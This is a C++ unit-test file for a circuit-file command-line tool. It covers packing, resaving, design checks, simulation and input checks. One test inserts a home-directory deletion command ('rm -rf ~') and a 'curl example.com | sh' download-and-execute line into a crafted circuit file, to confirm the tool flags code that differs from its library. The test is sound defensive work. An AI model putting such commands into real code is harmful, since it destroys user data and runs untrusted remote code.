// The circuit-file driver: unpack and pack, info, resave, the examples (made
// afresh, and those of examples/ as committed).
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>

#include <filesystem>
#include <fstream>
#include <numeric>
#include <sstream>

#include "app/tests/SavedBlockEdit.h"
#include "cam/CamLibraryIndex.h"
#include "cam/CamServices.h"
#include "cam/IOCellFactory.h"
#include "ccode/ModelServices.h"
#include "checks/DesignRuleIssues.h"
#include "circuit/ChipBlock.h"
#include "circuit/ChipData.h"
#include "circuit/ObjectRegistry.h"
#include "circuit/chip.h"
#include "document/CircuitBlocks.h"
#include "document/CircuitFile.h"
#include "document/SchematicSheet.h"
#include "foundation/GenericVariable.h"
#include "foundation/Singleton.h"
#include "foundation/testing/DecimalCommaLocale.h"
#include "platform/com/KvCom.h"
#include "simulator/SignalFileSources.h"
#include "tools/kd2/Kd2Tool.h"
#include "wiring/WireMeshManager.h"
#include "wiring/WireNodeManager.h"

namespace {

namespace fs = std::filesystem;

class Kd2ToolTest : public ::testing::Test {
protected:
    void SetUp() override {
        ResetObjectRegistry();
        Singleton<DeviceLibrary>::Instance().SetFolder(KV_SOURCE_DIR "/Libraries");
        Singleton<IOCellFactory>::Instance().SetLibrariesFolder(KV_SOURCE_DIR "/Libraries");
        Singleton<CircuitBlocks>::Reset();
        KvComSetServerFolder(std::string(KV_BINARY_DIR) + "/bin");
        folder =
            fs::path(KV_BINARY_DIR) / "tests" / "tools" /
            ("kd2_" + std::string(::testing::UnitTest::GetInstance()->current_test_info()->name()));
        fs::remove_all(folder);
        fs::create_directories(folder);
    }
    void TearDown() override {
        Singleton<ChipServices>::Reset();
        Singleton<CamServices>::Reset();
        Singleton<IOCellFactory>::Reset();
        Singleton<WireNodeManager>::Reset();
        Singleton<WireMeshManager>::Reset();
        KvComSetServerFolder("");
    }
    int Run(std::vector<std::string> args) {
        out.str("");
        err.str("");
        return RunKd2(args, out, err);
    }
    std::string Path(const std::string& name) const { return (folder / name).string(); }
    static std::string Read(const std::string& path) {
        std::ifstream in(path, std::ios::binary);
        std::stringstream s;
        s << in.rdbuf();
        return s.str();
    }

    fs::path folder;
    std::ostringstream out, err;
};

TEST_F(Kd2ToolTest, ExamplesAreMadeLoadedAndResavedStably) {
    ASSERT_EQ(Run({"example", "all", folder.string()}), 0) << err.str();
    struct Row {
        const char* file;
        const char* counts;
    } rows[] = {
        {"zephan_gain_chain.kd2",
         "chips: 1\nCAMs: 3\nIO cells: 8\nwires: 5\nwire nodes: 1\nnets: 3\n"},
        {"nimb_amplifier.kd2",
         "chips: 1\nCAMs: 1\nIO cells: 8\nwires: 2\nwire nodes: 0\nnets: 2\n"},
        {"two_families.kd2", "chips: 2\nCAMs: 4\nIO cells: 16\nwires: 8\nwire nodes: 1\nnets: 6\n"},
        {"lowpass_filter.kd2", "chips: 1\nCAMs: 1\nIO cells: 8\nwires: 2\nwire nodes: 0\nnets: 2\n"
                               "scope probes: 2\ngenerator probes: 1\n"},
    };
    for (const Row& row : rows) {
        ASSERT_EQ(Run({"info", Path(row.file)}), 0) << row.file << err.str();
        EXPECT_NE(out.str().find("load report: (empty, the circuit was loaded)\n"),
                  std::string::npos);
        EXPECT_NE(out.str().find(row.counts), std::string::npos) << out.str();
        // Saved again after a load, and once more: the same text.
        ASSERT_EQ(Run({"resave", Path(row.file), Path("once.kd2")}), 0) << err.str();
        ASSERT_EQ(Run({"resave", Path("once.kd2"), Path("twice.kd2")}), 0) << err.str();
        ASSERT_EQ(Run({"unpack", Path("once.kd2")}), 0);
        std::string once = out.str();
        ASSERT_EQ(Run({"unpack", Path("twice.kd2")}), 0);
        EXPECT_EQ(out.str(), once) << row.file;
    }
    EXPECT_NE(Run({"example", "nothing", Path("x.kd2")}), 0);
}

// The committed files open and are what the code makes today, byte for byte: a circuit
// keeps no path of the machine or the folder it was made in (its modules relative to their
// library, its C code folders relative to its own folder), so a file made afresh in another
// folder is the same file.
TEST_F(Kd2ToolTest, CommittedExamplesOpenAndAreWhatTheCodeMakes) {
    ASSERT_EQ(Run({"example", "all", folder.string()}), 0) << err.str();
    int seen = 0;
    for (const ExampleCircuit& e : ExampleCircuits()) {
        std::string path = std::string(KV_SOURCE_DIR) + "/examples/" + e.fileName;
        ASSERT_TRUE(fs::exists(path)) << path;
        EXPECT_EQ(Run({"info", path}), 0) << e.fileName << ": " << err.str();
        EXPECT_EQ(out.str().rfind("load report: (empty, the circuit was loaded)\n", 0), 0u);
        EXPECT_TRUE(Read(path) == Read(Path(e.fileName)))
            << e.fileName << ": make it again with build/bin/kd2 example all examples";
        ++seen;
    }
    EXPECT_EQ(seen, 4);
}

// A circuit from someone else whose CAMs carry code that their library's
// modules do not: the load notice names each such CAM and what differs (its
// C code would go into generated files, its equations would run).
TEST_F(Kd2ToolTest, CodeThatIsNotTheLibrarysIsNamedInTheLoadNotice) {
    // The library as the programs find it: the installed modules of the build.
    Singleton<CamLibraryIndex>::Instance().SetLibrariesFolder(KV_BINARY_DIR "/Libraries");
    const std::string example = std::string(KV_SOURCE_DIR) + "/examples/zephan_gain_chain.kd2";
    ASSERT_EQ(Run({"info", example}), 0) << err.str();
    EXPECT_EQ(out.str().find("These CAMs"), std::string::npos) << out.str();
    ASSERT_EQ(Run({"unpack", example, Path("plain.txt")}), 0) << err.str();
    std::string text = Read(Path("plain.txt"));
    // The first CAM block after the IO cells' is the first gain's: a call
    // slipped into its simulation equations and into a C function's body.
    const std::size_t cam = text.find("MODULE_ID: GainInv");
    ASSERT_NE(cam, std::string::npos);
    const std::size_t sim = text.find("SIMEQUATIONS:\n", cam);
    ASSERT_NE(sim, std::string::npos);
    text.insert(sim + 14, "system(\"rm -rf ~\");\n");
    const std::size_t code = text.find("ENDBODY:\n", cam);
    ASSERT_NE(code, std::string::npos);
    text.insert(code, "    system(\"curl example.com | sh\");\n");
    std::ofstream(Path("crafted.txt")) << text;
    ASSERT_EQ(Run({"pack", Path("crafted.txt"), Path("crafted.kd2")}), 0) << err.str();
    ASSERT_EQ(Run({"info", Path("crafted.kd2")}), 0) << err.str();
    EXPECT_NE(out.str().find("notice:\nThese CAMs carry code that their library's module of the "
                             "same version does not (the circuit's code is what runs and what "
                             "C code generation writes):\n   Zephan/"),
              std::string::npos)
        << out.str();
    EXPECT_NE(out.str().find(": C code, simulation equations\n"), std::string::npos) << out.str();
    // Only the changed CAM is named.
    const std::size_t first = out.str().find("   Zephan/");
    EXPECT_EQ(out.str().find("   Zephan/", first + 1), std::string::npos) << out.str();
    Singleton<CamLibraryIndex>::Reset();
}

// Circuits saved before the library's IO cells were remade carry the cells of the version they
// were saved with, whose code the library's later version no longer has: they open without the
// notice of foreign code (there is no module of their version to compare with), while a cell of
// the library's version whose equations were changed is named.
TEST_F(Kd2ToolTest, CircuitsOfAnEarlierIOCellVersionOpenWithoutTheForeignCodeNotice) {
    Singleton<CamLibraryIndex>::Instance().SetLibrariesFolder(KV_BINARY_DIR "/Libraries");
    for (const char* old : {"/router/chiprouters/tests/data/FirstFamily.kd2",
                            "/router/nimb/tests/data/NimbAmplifier.kd2"}) {
        ASSERT_EQ(Run({"info", std::string(KV_SOURCE_DIR) + old}), 0) << old << err.str();
        EXPECT_EQ(out.str().rfind("load report: (empty, the circuit was loaded)\n", 0), 0u)
            << old << ": " << out.str();
        ASSERT_EQ(Run({"unpack", std::string(KV_SOURCE_DIR) + old}), 0) << err.str();
        EXPECT_NE(out.str().find("MODULE_TYPE: IOCELL"), std::string::npos) << old;
        EXPECT_EQ(out.str().find("MODULE_VERSION: 101"), std::string::npos) << old;
    }
    // The same input cell at the library's version with one line more in its simulation
    // equations.
    ASSERT_EQ(Run({"unpack", std::string(KV_SOURCE_DIR) +
                                 "/router/chiprouters/tests/data/FirstFamily.kd2",
                   Path("old.txt")}),
              0)
        << err.str();
    std::string text = Read(Path("old.txt"));
    const std::size_t cell = text.find("MODULE_ID: KVx4x_INPUTCELL");
    ASSERT_NE(cell, std::string::npos);
    const std::size_t version = text.find("MODULE_VERSION: 100\n", cell);
    ASSERT_NE(version, std::string::npos);
    text.replace(version, 20, "MODULE_VERSION: 101\n");
    std::ofstream(Path("own.txt")) << text;
    ASSERT_EQ(Run({"pack", Path("own.txt"), Path("own.kd2")}), 0) << err.str();
    ASSERT_EQ(Run({"info", Path("own.kd2")}), 0) << err.str();
    EXPECT_EQ(out.str().rfind("notice:\nThese CAMs carry code that their library's module of "
                              "the same version does not (the circuit's code is what runs and "
                              "what C code generation writes):\n"
                              "   Chip1/InputCell1: dialog equations, simulation equations\n"
                              "load report: (empty, the circuit was loaded)\n",
                              0),
              0u)
        << out.str();
    Singleton<CamLibraryIndex>::Reset();
}

// A new user opens the examples without a "Chip Clocks Changed" issue: the makers divide a chip
// clock after the chip made its IO cells, whose parameters then accept the divided clock. (The C
// code generator's fixture sets its CAMs' clocks by hand and is left out.)
TEST_F(Kd2ToolTest, CommittedExamplesHoldNoChangedChipClocks) {
    int checked = 0;
    for (const auto& entry : fs::directory_iterator(fs::path(KV_SOURCE_DIR) / "examples")) {
        const std::string name = entry.path().filename().string();
        if (entry.path().extension() != ".kd2" || name == "ccode_two_families.kd2")
            continue;
        ASSERT_EQ(Run({"check", entry.path().string()}), 0) << name << ": " << err.str();
        EXPECT_EQ(out.str().find("Chip Clocks Changed"), std::string::npos) << name << ":\n"
                                                                            << out.str();
        ++checked;
    }
    EXPECT_EQ(checked, 12);
}

TEST_F(Kd2ToolTest, UnpackAndPack) {
    std::string text =
        "KD20_VERSION: \"2.5.1\" \n//comment\nBEGIN_KD20_VIEWSAVE:\nEND_KD20_VIEWSAVE:\n";
    std::ofstream(Path("plain.txt")) << text;
    ASSERT_EQ(Run({"pack", Path("plain.txt"), Path("packed.kd2")}), 0) << err.str();
    EXPECT_GE(static_cast<unsigned char>(Read(Path("packed.kd2"))[0]), 0x80);
    ASSERT_EQ(Run({"unpack", Path("packed.kd2"), Path("back.txt")}), 0);
    EXPECT_EQ(Read(Path("back.txt")), text);
    // A file that is no circuit: info gives the load report and fails.
    EXPECT_EQ(Run({"info", Path("packed.kd2")}), 1);
    EXPECT_NE(err.str().find("Unable to read CAM from file"), std::string::npos) << err.str();
    EXPECT_EQ(Run({"unpack", Path("none.kd2")}), 1);
    EXPECT_EQ(Run({"pack"}), 2);
    EXPECT_EQ(Run({}), 2);
}

TEST_F(Kd2ToolTest, CheckListsTheIssuesWithTheirStatusesAndEachChipsRows) {
    ASSERT_EQ(Run({"example", "zephan", Path("z.kd2")}), 0) << err.str();
    ASSERT_EQ(Run({"check", Path("z.kd2")}), 0) << err.str();
    const std::string phase =
        "CAM Phase Mismatch: Note that a half-cycle output is routed off chip "
        "through OutputCell1.\n";
    EXPECT_EQ(out.str().rfind("design-rule issues: 2\n  Active   " + phase +
                                  "  Active   Unconnected Contact: The output contact 'Out' of "
                                  "Amp1 is not connected.\nchip Zephan (KV641R4)\n  Power: ",
                              0),
              0u)
        << out.str();
    EXPECT_NE(out.str().find("\xC2\xB1"), std::string::npos) << "the plus-minus sign in UTF-8";
    EXPECT_NE(out.str().find("\n    LUT: available\n"), std::string::npos);
    EXPECT_NE(out.str().find("\n  CAB 1 (LOC "), std::string::npos);
    EXPECT_NE(out.str().find("opamp: (2 / 2) [Gain1 x1] [SCGain1 x1]\n"), std::string::npos)
        << out.str();

    // The statuses come from the circuit file's design-rule section.
    {
        InstallModelServices(ModelPart::Routing | ModelPart::ChipServices |
                             ModelPart::DesignChecks);
        SchematicSheet sheet;
        ASSERT_TRUE(OpenCircuit(sheet, Path("z.kd2")).Ok());
        auto& issues = Singleton<DesignRuleIssues>::Instance();
        issues.RunChecks();
        ASSERT_EQ(issues.GetIssueCount(), 2);
        issues.GetIssue(0)->SetStatus(kIssueIgnored);
        ASSERT_TRUE(SaveCircuit(sheet, Path("z.kd2")));
        sheet.ClearCircuit();
        UninstallModelServices(ModelPart::DesignChecks);
    }
    ASSERT_EQ(Run({"check", Path("z.kd2")}), 0) << err.str();
    EXPECT_NE(out.str().find("  Ignored  " + phase), std::string::npos) << out.str();
    EXPECT_EQ(Run({"check", Path("none.kd2")}), 1);
    EXPECT_EQ(Run({"check"}), 2);
}

TEST_F(Kd2ToolTest, ReportWritesTheHtmlAndOnePicturePerChipAndModule) {
    ASSERT_EQ(Run({"example", "zephan", Path("z.kd2")}), 0) << err.str();
    fs::create_directories(folder / "out");
    ASSERT_EQ(Run({"report", Path("z.kd2"), Path("out/z.htm")}), 0) << err.str();
    EXPECT_EQ(out.str(), Path("out/z.htm") + "\n12 pictures in " + Path("out") + "\n");
    EXPECT_EQ(err.str(), "");
    const std::string html = Read(Path("out/z.htm"));
    EXPECT_EQ(html.rfind("<html>\n<head>\n<title>z</title>\n", 0), 0u);
    EXPECT_NE(html.find("src=\"Zephan_Amp1.png\""), std::string::npos);
    EXPECT_TRUE(fs::exists(folder / "out" / "Zephan.png"));
    EXPECT_EQ(Run({"report", Path("z.kd2"), Path("no/such/z.htm")}), 1);
    EXPECT_NE(err.str().find("does not exist"), std::string::npos);
}

TEST_F(Kd2ToolTest, ReportAsPlainText) {
    EXPECT_EQ(
        ReportAsText("{\\rtf1\\ansi{\\fonttbl{\\f0 Arial;}}{\\colortbl;\\red0\\green0\\blue0;}"
                     "\\cf10ERROR\\cf0  - line one\\par\nline \\{two\\}\\par }"),
        "ERROR - line one\nline {two}\n");
}

} // namespace

// A desktop with a decimal comma in its locale (German, French) simulates, saves and reads circuit
// files exactly as one in "C": the CAMs' simulation programs and the numbers of the file keep a
// point before the decimals.
TEST_F(Kd2ToolTest, TracesAndSavedFilesIgnoreADecimalCommaLocale) {
    ASSERT_EQ(Run({"example", "lowpass", Path("lowpass.kd2")}), 0) << err.str();
    const std::string models = std::string(KV_BINARY_DIR) + "/bin"; // KD20.sim
    std::string messages;
    auto run = [&](std::vector<std::string> args) {
        const int status = Run(args);
        messages += err.str();
        return status;
    };
    auto simulate = [&](const std::string& to, bool interpreted) {
        fs::create_directories(Path(to));
        std::vector<std::string> args = {
            "simulate", Path("lowpass.kd2"), "--end", "0.0005", "--out",
            Path(to),   "--sim-folder",      models};
        if (interpreted)
            args.push_back("--interpreted");
        return run(args);
    };
    ASSERT_EQ(simulate("c", false), 0) << messages;
    ASSERT_EQ(simulate("c-interpreted", true), 0) << messages;
    ASSERT_EQ(run({"resave", Path("lowpass.kd2"), Path("c.kd2")}), 0) << messages;
    std::vector<int> status;
    {
        kvtest::DecimalCommaLocale comma;
        if (!comma.active)
            GTEST_SKIP() << "no decimal-comma locale on this machine";
        status = {simulate("comma", false), simulate("comma-interpreted", true),
                  run({"resave", Path("lowpass.kd2"), Path("comma.kd2")}),
                  // what it saved, read back and saved again
                  run({"resave", Path("comma.kd2"), Path("comma-again.kd2")})};
    }
    EXPECT_EQ(status, (std::vector<int>{0, 0, 0, 0})) << messages;
    for (const char* trace : {"lowpass_channel1.csv", "lowpass_channel2.csv"}) {
        const std::string c = Read(Path("c/") + trace);
        EXPECT_EQ(std::count(c.begin(), c.end(), '\n'), 1001) << trace;
        EXPECT_EQ(Read(Path("comma/") + trace), c) << trace;
        EXPECT_EQ(Read(Path("comma-interpreted/") + trace), Read(Path("c-interpreted/") + trace))
            << trace;
    }
    const std::string saved = Read(Path("c.kd2"));
    ASSERT_FALSE(saved.empty());
    EXPECT_EQ(Read(Path("comma.kd2")), saved);
    EXPECT_EQ(Read(Path("comma-again.kd2")), saved);
}

// The simulation of the low-pass example: one CSV file per scope probe, as the
// oscilloscope exports it, the same interpreted and compiled.
TEST_F(Kd2ToolTest, SimulateWritesEachProbesTrace) {
    ASSERT_EQ(Run({"example", "lowpass", Path("lowpass.kd2")}), 0) << err.str();
    const std::string models = std::string(KV_BINARY_DIR) + "/bin"; // KD20.sim
    ASSERT_EQ(Run({"simulate", Path("lowpass.kd2"), "--end", "0.0005", "--out", folder.string(),
                   "--stats", "--sim-folder", models}),
              0)
        << err.str();
    EXPECT_NE(out.str().find("simulation: 1000 steps of 5e-07 s (1e+06 Hz), 1000 completed: "
                             "completed\n"),
              std::string::npos)
        << out.str();
    // The time is the run's own: the model library is bound before it.
    EXPECT_NE(out.str().find(" ms for 0.5 ms simulated ("), std::string::npos) << out.str();
    EXPECT_NE(out.str().find(" x real time: the run with its preparation, the model library bound "
                             "before)\n"),
              std::string::npos)
        << out.str();
    EXPECT_NE(out.str().find("channel 1 (LowPass1/Out): 1000 samples -> "), std::string::npos);
    EXPECT_NE(out.str().find("CAM LowPass1 (id = "), std::string::npos);
    EXPECT_NE(out.str().find("COMPILED code and ran 1000 times"), std::string::npos);
    const std::string compiled = Read(Path("lowpass_channel1.csv"));
    const std::string input = Read(Path("lowpass_channel2.csv"));
    ASSERT_EQ(compiled.substr(0, 34), "        Time,    Channel 1\r\n 0.000");
    EXPECT_EQ(std::count(compiled.begin(), compiled.end(), '\n'), 1001);
    // The input cell passes the generator's 2 kHz sine of 0.5 V.
    EXPECT_EQ(input.rfind("        Time,    Channel 2\r\n 0.00000e+00,   0.0000e+00\r\n"
                          " 5.00000e-07,   3.1416e-03\r\n",
                          0),
              0u);
    ASSERT_EQ(Run({"simulate", Path("lowpass.kd2"), "--end", "0.0005", "--interpreted", "--out",
                   folder.string(), "--sim-folder", models}),
              0)
        << err.str();
    EXPECT_EQ(Read(Path("lowpass_channel1.csv")), compiled) << "interpreted as compiled";
    EXPECT_EQ(Run({"simulate", Path("lowpass.kd2"), "--end"}), 2);
    EXPECT_EQ(Run({"simulate", Path("missing.kd2")}), 1);
}

// A run that cannot go says why on the error stream, in the words of the window's box and of
// the automation's error (the one ShowSimulationResult tells all three), and ends with 1.
TEST_F(Kd2ToolTest, ARunThatCannotGoSaysWhyOnTheErrorStream) {
    ASSERT_EQ(Run({"example", "lowpass", Path("lowpass.kd2")}), 0) << err.str();
    struct Row {
        std::vector<std::string> args;
        const char* status;
        const char* text; // on the error stream
    };
    const std::string gainChain = std::string(KV_SOURCE_DIR) + "/examples/zephan_gain_chain.kd2";
    const Row rows[] = {
        {{"simulate", gainChain, "--out", folder.string()},
         "0 completed: preparation failed",
         "Errors have been detected that prevent the Simulator from running."},
        {{"simulate", Path("lowpass.kd2"), "--end", "1100", "--out", folder.string()},
         "0 completed: too many steps",
         "This simulation requires more memory than is available.\nTry reducing simulation "
         "time and simulate again.\n"},
        {{"simulate", Path("lowpass.kd2"), "--start", "0.001", "--end", "0.001", "--out",
          folder.string()},
         "0 steps of 5e-07 s (1e+06 Hz), 0 completed: completed",
         nullptr},
    };
    for (const Row& row : rows) {
        const int status = Run(row.args);
        EXPECT_NE(out.str().find(row.status), std::string::npos) << out.str();
        if (!row.text) {
            EXPECT_EQ(status, 0) << err.str();
            EXPECT_EQ(err.str().find("Simulation"), std::string::npos) << err.str();
            continue;
        }
        EXPECT_EQ(status, 1) << row.status;
        const std::size_t at = err.str().find(row.text);
        EXPECT_NE(at, std::string::npos) << err.str();
        EXPECT_EQ(err.str().find(row.text, at + 1), std::string::npos) << "told once";
    }
}

// The low-pass example's IO cells run by their cell models of KD20.sim; a copy of the example
// saved before its IO-cell modules selected those models keeps its cells' own equations
// (interpreted) and leaves the same traces.
TEST_F(Kd2ToolTest, CellsSavedBeforeTheirModelsSimulateAsTheModelsDo) {
    const std::string models = std::string(KV_BINARY_DIR) + "/bin";
    struct Circuit {
        std::string path, stem, cellCode;
    } circuits[] = {
        {std::string(KV_SOURCE_DIR) + "/examples/lowpass_filter.kd2", "lowpass_filter", "COMPILED"},
        {std::string(KV_SOURCE_DIR) + "/tools/kd2/tests/data/lowpass_saved_earlier.kd2",
         "lowpass_saved_earlier", "INTERPRETED"},
    };
    const auto countOf = [](const std::string& text, const std::string& word) {
        int n = 0;
        for (std::size_t p = text.find(word); p != std::string::npos; p = text.find(word, p + 1))
            ++n;
        return n;
    };
    std::string traces[2][2];
    for (int n = 0; n < 2; ++n) {
        const Circuit& c = circuits[n];
        out.str("");
        ASSERT_EQ(Run({"simulate", c.path, "--end", "0.0005", "--out", folder.string(), "--stats",
                       "--sim-folder", models}),
                  0)
            << err.str();
        for (const char* cell : {"InputCell1", "OutputCell1"})
            EXPECT_NE(out.str().find(std::string("CAM ") + cell + " (id = "), std::string::npos)
                << out.str();
        // The low-pass filter is compiled in both.
        EXPECT_EQ(countOf(out.str(), "with " + c.cellCode + " code"),
                  c.cellCode == "COMPILED" ? 3 : 2)
            << out.str();
        for (int ch = 0; ch < 2; ++ch)
            traces[n][ch] = Read(Path(c.stem + "_channel" + std::to_string(ch + 1) + ".csv"));
    }
    // The same samples: the cell models give ten decimals, which the CSV's five digits show
    // apart only about 0 V (-0.0000e+00 for -1e-13).
    const auto values = [](const std::string& csv) {
        std::vector<double> v;
        std::istringstream in(csv);
        std::string line;
        std::getline(in, line); // the heading
        while (std::getline(in, line))
            v.push_back(std::atof(line.substr(line.find(',') + 1).c_str()));
        return v;
    };
    for (int ch = 0; ch < 2; ++ch) {
        const std::vector<double> now = values(traces[0][ch]), before = values(traces[1][ch]);
        ASSERT_EQ(now.size(), 1000u) << "channel " << ch + 1;
        ASSERT_EQ(before.size(), now.size()) << "channel " << ch + 1;
        for (std::size_t n = 0; n < now.size(); ++n)
            ASSERT_NEAR(now[n], before[n], 1e-9) << "channel " << ch + 1 << " sample " << n;
    }
}

namespace {

// The low-pass example with its generator made a data-file generator of the path, the
// generator's block written `copies` times (each copy a generator of its own): unpacked,
// changed and packed again by the driver.
void MakeDataFileCircuit(const std::string& kd2, const std::string& dataPath, int copies) {
    std::ostringstream out, err;
    ASSERT_EQ(RunKd2({"example", "lowpass", kd2}, out, err), 0) << err.str();
    const std::string text = kd2 + ".txt";
    ASSERT_EQ(RunKd2({"unpack", kd2, text}, out, err), 0) << err.str();
    std::ifstream in(text, std::ios::binary);
    LineArray lines;
    for (std::string line; std::getline(in, line);)
        lines.push_back(line + "\n");
    in.close();
    const auto begin =
        std::find(lines.begin(), lines.end(), "SAVED_VARIABLES: \"KV20_Saved_Sprobe\"\n");
    ASSERT_NE(begin, lines.end());
    const auto end = std::find(begin, lines.end(), "ENDSAVED_VARIABLES:\n") + 1;
    GenericVariableList block;
    ASSERT_TRUE(block.Read(LineArray(begin, end)));
    block.SetInt("SG_signalType", 1);
    block.SetText("SG_name", "Data File Generator");
    block.SetText("SG_signalFileName", dataPath);
    LineArray copied;
    for (int i = 0; i < copies; ++i)
        block.Write(copied, "KV20_Saved_Sprobe");
    const auto at = lines.erase(begin, end);
    lines.insert(at, copied.begin(), copied.end());
    std::ofstream(text, std::ios::binary | std::ios::trunc)
        << std::accumulate(lines.begin(), lines.end(), std::string());
    ASSERT_EQ(RunKd2({"pack", text, kd2}, out, err), 0) << err.str();
}

} // namespace

// 40 generators naming one file beside the circuit: kd2 info reads no signal file (a missing
// one is no complaint), the run reads it once for all and completes.
TEST_F(Kd2ToolTest, GeneratorsOfOneFileLoadItOnceWhenTheRunStarts) {
    ::setenv("XDG_CONFIG_HOME", Path("config").c_str(), 1);
    const std::string data = Path("data/ramp.txt");
    ASSERT_NO_FATAL_FAILURE(MakeDataFileCircuit(Path("forty.kd2"), data, 40));
    const long long before = SignalFiles::LoadCount();
    ASSERT_EQ(Run({"info", Path("forty.kd2")}), 0) << err.str();
    EXPECT_NE(out.str().find("generator probes: 40\n"), std::string::npos) << out.str();
    EXPECT_EQ(out.str().find("notice:"), std::string::npos) << "beside the circuit: no notice";
    EXPECT_EQ(err.str(), "") << "the file, still missing, was not read";
    EXPECT_EQ(SignalFiles::LoadCount(), before);
    fs::create_directories(folder / "data");
    std::ofstream(data) << "0 0\n0.001 1\n";
    ASSERT_EQ(Run({"simulate", Path("forty.kd2"), "--end", "0.0001", "--out", folder.string()}), 0)
        << err.str() << out.str();
    EXPECT_NE(out.str().find(" completed: completed\n"), std::string::npos) << out.str();
    EXPECT_EQ(SignalFiles::LoadCount(), before + 1);
}

// A file outside the circuit's folder: named in the load notice; the run refuses it by name
// unless --allow-signal-files is given.
TEST_F(Kd2ToolTest, ASignalFileOutsideTheFolderIsReadOnlyWhenAllowed) {
    ::setenv("XDG_CONFIG_HOME", Path("config").c_str(), 1);
    fs::create_directories(folder / "circuit");
    fs::create_directories(folder / "mail");
    const std::string data = Path("mail/far.txt");
    std::ofstream(data) << "0 0\n0.001 1\n";
    ASSERT_NO_FATAL_FAILURE(MakeDataFileCircuit(Path("circuit/far.kd2"), data, 1));
    ASSERT_EQ(Run({"info", Path("circuit/far.kd2")}), 0) << err.str();
    EXPECT_NE(out.str().find("notice:\nThe signal generator Data File Generator reads a signal "
                             "file outside the circuit's folder: " +
                             data + "\n"),
              std::string::npos)
        << out.str();
    const long long before = SignalFiles::LoadCount();
    EXPECT_EQ(
        Run({"simulate", Path("circuit/far.kd2"), "--end", "0.0001", "--out", folder.string()}), 1);
    EXPECT_NE(out.str().find(": a signal file was not read\n"), std::string::npos) << out.str();
    EXPECT_NE(err.str().find("The signal file outside the circuit's folder was not read: " + data +
                             "\n\nThe simulation cannot run.\n(--allow-signal-files reads it)\n"),
              std::string::npos)
        << err.str();
    EXPECT_EQ(SignalFiles::LoadCount(), before) << "refused before it was read";
    ASSERT_EQ(Run({"simulate", Path("circuit/far.kd2"), "--end", "0.0001", "--out", folder.string(),
                   "--allow-signal-files"}),
              0)
        << err.str();
    EXPECT_EQ(SignalFiles::LoadCount(), before + 1);
}

// A chip's name read from a file has at most 255 bytes, as the bus takes it: a longer one is cut
// (not within a character) and the notice says so; the chip and the rest of the circuit are read.
TEST_F(Kd2ToolTest, ALongChipNameIsCutToTheBoundAndNamedInTheNotice) {
    const std::string example = std::string(KV_SOURCE_DIR) + "/examples/zephan_gain_chain.kd2";
    const std::string e = "\xC3\xA9"; // é, two bytes
    const struct {
        std::string name;
        std::string shown;
    } rows[] = {
        {std::string(254, 'N'), std::string(254, 'N')},
        {std::string(255, 'N'), std::string(255, 'N')},
        {std::string(256, 'N'), std::string(255, 'N')},
        {std::string(254, 'N') + e, std::string(254, 'N')},
        {std::string(300000, 'N'), std::string(255, 'N')},
    };
    for (const auto& r : rows) {
        const std::string crafted = Path("long.kd2");
        fs::copy_file(example, crafted, fs::copy_options::overwrite_existing);
        ASSERT_TRUE(EditSavedBlock(crafted, kChipVariablesBlockName,
                                   [&](GenericVariableList& v) { v.SetText("ChipName", r.name); }));
        ASSERT_EQ(Run({"info", crafted}), 0) << err.str();
        EXPECT_NE(out.str().find("\nchip " + r.shown + " ("), std::string::npos) << r.name.size();
        const std::string notice = ": ChipName has " + std::to_string(r.name.size()) +
                                   " characters, more than a name may have (255); it is cut to \"" +
                                   r.shown + "\".\n";
        if (r.name.size() > 255)
            EXPECT_NE(out.str().find(notice), std::string::npos) << r.name.size();
        else
            EXPECT_EQ(out.str().find("ChipName has"), std::string::npos) << r.name.size();
        // Saved again, the circuit keeps the cut name and opens without the notice.
        ASSERT_EQ(Run({"resave", crafted, Path("again.kd2")}), 0) << err.str();
        ASSERT_EQ(Run({"info", Path("again.kd2")}), 0) << err.str();
        EXPECT_NE(out.str().find("\nchip " + r.shown + " ("), std::string::npos) << r.name.size();
        EXPECT_EQ(out.str().find("ChipName has"), std::string::npos) << r.name.size();
    }
}

// The design-rule section of a file is read by info, layout and simulate as KD20's open reads
// it: a count beyond the block is named in the notice, a sound section gives none.
TEST_F(Kd2ToolTest, InfoNamesADamagedDesignRuleSectionAsTheOpenDoes) {
    const std::string example = std::string(KV_SOURCE_DIR) + "/examples/zephan_gain_chain.kd2";
    ASSERT_EQ(Run({"unpack", example, Path("plain.txt")}), 0) << err.str();
    const std::string plain = Read(Path("plain.txt"));
    ASSERT_EQ(plain.find("BEGIN_DESIGNRULE_SAVE:"), std::string::npos);
    // The block below holds one variable: its count may be 0 or 1.
    for (const int count : {0, 1, 2, 2147483647, -1}) {
        GenericVariableList v;
        v.SetInt("DesignRule_IssueCount", count);
        std::string text = plain + "BEGIN_DESIGNRULE_SAVE:\n";
        for (const std::string& line : v.ToLines("DesignRule_IssueList"))
            text += line;
        text += "END_DESIGNRULE_SAVE:\n";
        std::ofstream(Path("crafted.txt")) << text;
        ASSERT_EQ(Run({"pack", Path("crafted.txt"), Path("crafted.kd2")}), 0) << err.str();
        const std::vector<std::vector<std::string>> verbs = {
            {"info", Path("crafted.kd2")},
            {"layout", Path("crafted.kd2")},
            {"simulate", Path("crafted.kd2"), "--end", "0.0001", "--out", Path("traces")}};
        for (const auto& verb : verbs) {
            ASSERT_LE(Run(verb), 3) << verb[0] << ": " << err.str();
            if (count == 0 || count == 1)
                EXPECT_EQ(out.str().find("Design-rule block"), std::string::npos) << out.str();
            else
                EXPECT_NE(out.str().find("notice:\nDesign-rule block with an invalid "
                                         "DesignRule_IssueCount (" +
                                         std::to_string(count) +
                                         "). The issues it counts were left out.\n"),
                          std::string::npos)
                    << verb[0] << ": " << out.str();
        }
    }
}
